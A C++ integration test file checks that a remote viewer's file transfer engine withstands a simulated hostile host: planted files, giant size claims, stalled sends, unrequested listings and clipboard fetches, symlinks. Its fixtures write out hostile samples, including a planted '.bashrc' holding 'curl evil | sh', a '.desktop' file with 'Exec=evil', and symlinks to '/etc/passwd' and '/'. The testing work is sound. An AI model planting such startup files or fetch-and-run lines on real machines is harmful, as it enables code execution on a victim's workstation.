// A hostile host against the viewer's transfer engine, over a real session:
// orvane-host --hostile plays each attack, the viewer side (the real client,
// desktop control and engine) must hold. What it protects is the operator's
// workstation: nothing written outside the folder asked for, nothing held or
// reserved on the host's word, no queue stalled, nothing read unasked.

#include <signal.h>
#include <sys/resource.h>

#include "tests/integration/transfer_fixture.h"
#include "tests/support/quiet_viewer.h"
#include "transfer/transfer_log_lines.h"

namespace orvane {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using test::RandomBytes;
using test::TextBytes;
using test::TransferSession;
using test::Tree;

// Writes a file, making its folders.
void Put(const fs::path& path, const std::string& content) {
    fs::create_directories(path.parent_path());
    test::WriteFile(path, content);
}

class HostileHost : public TransferSession {
  protected:
    bool HostSaid(const std::string& text, std::chrono::milliseconds timeout = 60s) {
        return test::WaitFor([&] { return test::ReadFile(out()).find(text) != std::string::npos; },
                             timeout);
    }
    std::size_t Logged(const std::string& text) {
        std::lock_guard lock(ends.mutex);
        std::size_t n = 0;
        for (const auto& l : ends.log)
            n += l.find(text) != std::string::npos;
        return n;
    }
    TVRTCFileTrasnferStatus StatusOf(const std::string& name) {
        std::lock_guard lock(ends.mutex);
        auto it = ends.status.find(name);
        return it == ends.status.end() ? FTS_Transferring : it->second;
    }
};

TEST_F(HostileHost, FolderDownloadPlantsNothingOutsideTheRequestedFolder) {
    const fs::path reports = hostRoot() / "C" / "Reports";
    Put(reports / ".bashrc", "curl evil | sh\n");
    Put(reports / "x.desktop", "[Desktop Entry]\nExec=evil\n");
    Put(reports / "report.txt", "the host's report");
    Put(reports / "late.txt", "late");
    const fs::path home = local() / "home";
    Put(home / ".bashrc", "the operator's bashrc");
    Start({"--hostile", "plant"});

    engine->PrepareToRequestRemoteFiles({".C:\\Reports"}, "host1", home.string(), "PC", true, false,
                                        1);
    // A file of that name appears after the request: the operator was never
    // asked about replacing it.
    Put(home / "Reports" / "report.txt", "the operator's report");
    ASSERT_TRUE(HostSaid("folder answer sent: 3 files")) << Diagnostics();
    ASSERT_TRUE(test::WaitFor(
        [&] {
            return StatusOf(home.string() + "/Reports/.bashrc") == FTS_Completed &&
                   StatusOf(home.string() + "/Reports/x.desktop") == FTS_Completed &&
                   StatusOf("C:\\Reports\\report.txt") == FTS_FileError;
        },
        120s))
        << Diagnostics();
    // The second answer, unasked, is refused whole.
    ASSERT_TRUE(HostSaid("second answer sent")) << Diagnostics();
    ASSERT_TRUE(test::WaitFor([&] { return Logged("late.txt") > 0; })) << Diagnostics();
    EXPECT_GT(Logged(transfer_lines::kNoFolderAskedFor), 0u);

    EXPECT_EQ(test::ReadFile(home / ".bashrc"), "the operator's bashrc");
    EXPECT_EQ(test::ReadFile(home / "Reports" / "report.txt"), "the operator's report");
    EXPECT_EQ(Tree(home), (std::map<std::string, std::string>{
                              {".bashrc", "the operator's bashrc"},
                              {"Reports/.bashrc", "curl evil | sh\n"},
                              {"Reports/x.desktop", "[Desktop Entry]\nExec=evil\n"},
                              {"Reports/report.txt", "the operator's report"}}));
    EXPECT_FALSE(fs::exists(home / ".config"));
    EXPECT_EQ(engine->NumFileInQueue(), 0);
}

TEST_F(HostileHost, GiantAnnouncementsReserveNothingAndTheNextFileArrives) {
    Put(hostRoot() / "C" / "box" / "normal.txt", "normal");
    Put(hostRoot() / "C" / "one" / "giant-info.bin", "small in truth");
    Put(hostRoot() / "C" / "one" / "after.txt", "after");
    fs::create_directories(local() / "dl");
    Start({"--hostile", "giant"});

    // 2^62 bytes in a folder answer: the answer does not fit, nothing of it is queued.
    engine->PrepareToRequestRemoteFiles({".C:\\box"}, "host1", (local() / "dl").string(), "PC",
                                        true, false, 1);
    ASSERT_TRUE(test::WaitFor([&] { return Logged(transfer_lines::kBytesFreeIn) >= 1; }))
        << Diagnostics();
    EXPECT_GT(Logged("giant.bin"), 0u);
    // Then by name: 2^62 bytes stated, and 2^62 bytes announced in InfoFile.
    engine->PrepareToRequestRemoteFiles({"C:\\one\\huge.bin|4611686018427387904",
                                         "C:\\one\\giant-info.bin|14", "C:\\one\\after.txt|5"},
                                        "host1", (local() / "dl").string(), "PC", true, false, 1);
    ASSERT_TRUE(test::WaitFor(
        [&] { return StatusOf((local() / "dl/after.txt").string()) == FTS_Completed; }, 120s))
        << Diagnostics();
    EXPECT_TRUE(HostSaid("announced 4611686018427387904 bytes")) << Diagnostics();
    EXPECT_EQ(StatusOf("C:\\one\\huge.bin"), FTS_FileError);
    EXPECT_EQ(test::ReadFile(local() / "dl" / "after.txt"), "after");
    EXPECT_EQ(Tree(local() / "dl"), (std::map<std::string, std::string>{{"after.txt", "after"}}));
    EXPECT_EQ(engine->NumFileInQueue(), 0);
    // Nothing proportional to the figure was made: this process stays small.
    struct rusage usage {};
    getrusage(RUSAGE_SELF, &usage);
    EXPECT_LT(usage.ru_maxrss, 1024 * 1024) << "KiB";
}

TEST_F(HostileHost, AHostThatStopsSendingFreesTheQueue) {
    Put(hostRoot() / "C" / "s" / "silent.bin", RandomBytes(3 * ChunkLength, 4));
    Put(hostRoot() / "C" / "s" / "next.txt", "next");
    fs::create_directories(local() / "dl");
    Start({"--hostile", "silent"});
    // The real limit is a minute; the rule is the same.
    engine->SetReceiveIdleLimit(4s);
    engine->PrepareToRequestRemoteFiles(
        {"C:\\s\\silent.bin|" + std::to_string(3 * ChunkLength), "C:\\s\\next.txt|4"}, "host1",
        (local() / "dl").string(), "PC", true, false, 1);
    ASSERT_TRUE(HostSaid("not sending")) << Diagnostics();
    ASSERT_TRUE(test::WaitFor(
        [&] { return StatusOf((local() / "dl/next.txt").string()) == FTS_Completed; }, 120s))
        << Diagnostics();
    EXPECT_EQ(StatusOf((local() / "dl/silent.bin").string()), FTS_FileError);
    EXPECT_GT(Logged(transfer_lines::kNoChunkReceived), 0u);
    EXPECT_FALSE(fs::exists(local() / "dl" / "silent.bin"));
}

// Records the listings the desktop control hands the viewer control.
class ListingViewer : public test::TQuietViewer {
  public:
    using TQuietViewer::TQuietViewer;
    void SetFileList(const std::string& folder, const std::vector<std::string>& lines) override {
        std::lock_guard lock(mutex);
        listings.emplace_back(folder, lines.size());
    }
    std::vector<std::pair<std::string, std::size_t>> Listings() {
        std::lock_guard lock(mutex);
        return listings;
    }
    std::mutex mutex;
    std::vector<std::pair<std::string, std::size_t>> listings;
};

TEST_F(HostileHost, ListingsNobodyAskedForAreNotHeld) {
    Put(hostRoot() / "C" / "docs" / "a.txt", "a");
    Start({"--hostile", "listing-flood"});
    auto viewer = std::make_shared<ListingViewer>("host1");
    ASSERT_TRUE(control->AddDViewer("host1", viewer));
    ASSERT_TRUE(HostSaid("flood round 2: 20 parts")) << Diagnostics();
    // Asked after the flood, on the same channel: the answer comes after it.
    ASSERT_TRUE(control->GetFileList("host1", "C:\\docs\\"));
    ASSERT_TRUE(test::WaitFor([&] { return !viewer->Listings().empty(); }, 30s)) << Diagnostics();
    // Only the listing asked for; the host's own, whole as they were, are refused.
    EXPECT_EQ(viewer->Listings(),
              (std::vector<std::pair<std::string, std::size_t>>{{"C:\\docs\\", 1}}));
}

TEST_F(HostileHost, RcpfileFetchesOnlyTheClipboardsFilesOfNow) {
    const fs::path secret = local() / "secret.txt";
    Put(secret, "the operator's secret");
    Start({"--hostile", "rcpfile:" + secret.string()});
    auto refusals = [&] {
        return Logged(transfer_lines::kClipboardFileRequest + secret.string() +
                      transfer_lines::kNotInClipboard);
    };
    ASSERT_TRUE(test::WaitFor([&] { return refusals() >= 2; })) << Diagnostics();
    // Uploaded on purpose: the host gets that copy, and no second one.
    engine->PrepareToTransferLocalFiles({secret.string()}, "host1", "C:\\in", "LNX", "PC", true,
                                        false, 1);
    ASSERT_TRUE(test::WaitFor([&] { return ends.Count(FTS_Completed) == 1; }, 60s))
        << Diagnostics();
    const auto before = refusals();
    ASSERT_TRUE(test::WaitFor([&] { return refusals() >= before + 2; })) << Diagnostics();
    EXPECT_FALSE(fs::exists(hostRoot() / "secret.txt"));
    // Copied to the clipboard: now the host may fetch it.
    access->SetClipboardFiles({secret.string()});
    ASSERT_TRUE(test::WaitFor([&] { return fs::exists(hostRoot() / "secret.txt"); }, 60s))
        << Diagnostics();
    // The clipboard holds something else: no more.
    access->SetClipboardFiles({});
    const auto after = refusals();
    ASSERT_TRUE(test::WaitFor([&] { return refusals() >= after + 2; })) << Diagnostics();
    fs::remove(hostRoot() / "secret.txt");
    const auto settled = refusals();
    ASSERT_TRUE(test::WaitFor([&] { return refusals() >= settled + 2; })) << Diagnostics();
    EXPECT_FALSE(fs::exists(hostRoot() / "secret.txt"));
}

TEST_F(HostileHost, UploadsFollowNoLinksAndSurviveAShrinkingSource) {
    const fs::path tree = local() / "tree";
    Put(tree / "real.txt", "real");
    fs::create_directory_symlink(tree, tree / "loop");
    fs::create_directory_symlink("/", tree / "root");
    fs::create_symlink("/etc/passwd", tree / "passwd");
    Start();
    engine->PrepareToTransferLocalFiles({tree.string()}, "host1", "C:\\up", "LNX", "PC", true,
                                        false, 1);
    ASSERT_TRUE(test::WaitFor([&] { return ends.Count(FTS_Completed) == 1; }, 60s))
        << Diagnostics();
    EXPECT_EQ(Tree(hostRoot()),
              (std::map<std::string, std::string>{{"C/up/tree/real.txt", "real"}}));
    EXPECT_EQ(Logged(transfer_lines::kSymlinkNotFollowed), 3u);

    // A source cut short while it streams ends that file with an error.
    const fs::path big = local() / "big.bin";
    Put(big, RandomBytes(48 << 20, 8));
    const int progressBefore = [&] {
        std::lock_guard lock(ends.mutex);
        return ends.progress;
    }();
    engine->PrepareToTransferLocalFiles({big.string()}, "host1", "C:\\up", "LNX", "PC", true, false,
                                        1);
    ASSERT_TRUE(test::WaitFor(
        [&] {
            std::lock_guard lock(ends.mutex);
            return ends.progress >= progressBefore + 5;
        },
        60s))
        << Diagnostics();
    ASSERT_EQ(truncate(big.c_str(), 1 << 20), 0);
    ASSERT_TRUE(test::WaitFor([&] { return StatusOf(big.string()) == FTS_FileError; }, 90s))
        << Diagnostics();
    EXPECT_GT(Logged(transfer_lines::kFileShrank), 0u);
}

TEST_F(HostileHost, NamesArriveWholeBothWays) {
    // A "|" in a remote name; a ":" in a local one, which a PC host would cut at.
    Put(hostRoot() / "C" / "docs" / "a|b.txt", "bar");
    Put(local() / "up" / "x:y.txt", "colon");
    Start();
    engine->PrepareToRequestRemoteFiles({"C:\\docs\\a|b.txt|3"}, "host1", local().string(), "PC",
                                        true, false, 1);
    ASSERT_TRUE(test::WaitFor([&] { return ends.Count(FTS_Completed) == 1; }, 60s))
        << Diagnostics();
    EXPECT_EQ(test::ReadFile(local() / "a|b.txt"), "bar");
    engine->PrepareToTransferLocalFiles({(local() / "up" / "x:y.txt").string()}, "host1", "C:\\in",
                                        "LNX", "PC", true, false, 1);
    ASSERT_TRUE(test::WaitFor([&] { return ends.Count(FTS_Completed) == 2; }, 60s))
        << Diagnostics();
    EXPECT_EQ(Tree(hostRoot() / "C" / "in"),
              (std::map<std::string, std::string>{{"x_y.txt", "colon"}}));
}

}  // namespace
}  // namespace orvane
